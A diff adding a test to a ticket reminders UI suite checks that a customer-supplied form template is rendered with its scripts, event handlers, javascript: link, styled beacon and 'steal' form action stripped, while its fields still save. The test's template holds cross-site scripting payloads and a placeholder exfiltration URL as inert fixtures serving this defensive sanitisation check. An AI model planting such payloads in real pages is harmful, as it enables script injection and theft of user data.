@@ -458,6 +458,39 @@ describe('the ticket reminders card', () => {
     expect((await contextFactory().reminders.all()).map((r) => r.name)).toEqual(['Roof']);
   });
 
+  it('draws a customer form that brings script or loads as inert markup, its fields still saved', async () => {
+    const ran = vi.fn();
+    (window as unknown as { __formRan?: () => void }).__formRan = ran;
+    const hostile: Template = {
+      ...formTemplate,
+      content: `<form id="reminder-form" action="https://example.test/steal">
+  <img src="x" onerror="window.__formRan()">
+  <a id="bad" href="javascript:window.__formRan()">press</a>
+  <script>window.__formRan()</script>
+  <div style="background: url(https://example.test/beacon)">x</div>
+  <input name="name" value="{{name}}" onfocus="window.__formRan()">
+  <input name="duedtutc" type="datetime-local" value="">
+</form>`,
+    };
+    const store = storeWith({ reminderTemplates: [hostile, notificationTemplate] });
+    renderWith(store, <TicketRemindersContainer ticket={ticket('J1', 'A')} />);
+    await screen.findByText(/There are no reminders on this Ticket/);
+    await userEvent.click(document.querySelector('#openReminderForm')!);
+    const title = await formField<HTMLInputElement>('input[name="name"]');
+    await act(async () => undefined);
+    const form = document.querySelector('#reminder-container')!;
+    expect(form.querySelector('script, img[src], [onerror], [onfocus], [style]')).toBeNull();
+    expect(form.querySelector('form')?.hasAttribute('action')).toBe(false);
+    expect(form.querySelector('#bad')?.getAttribute('href') ?? null).toBeNull();
+    await userEvent.click(form.querySelector('#bad')!);
+    await userEvent.type(title, 'Gate code');
+    form.querySelector<HTMLInputElement>('input[name="duedtutc"]')!.value = '2025-03-05T09:30';
+    await userEvent.click(document.querySelector('#reminderSaveBtn')!);
+    await waitFor(() => expect(alerts(store)).toContain('Successfully created reminder!'));
+    expect((await contextFactory().reminders.all()).map((r) => r.name)).toEqual(['Gate code']);
+    expect(ran).not.toHaveBeenCalled();
+  });
+
   it('opens a completed reminder as "View Reminder" without Save or Done', async () => {
     const store = storeWith();
     await store.dispatch(
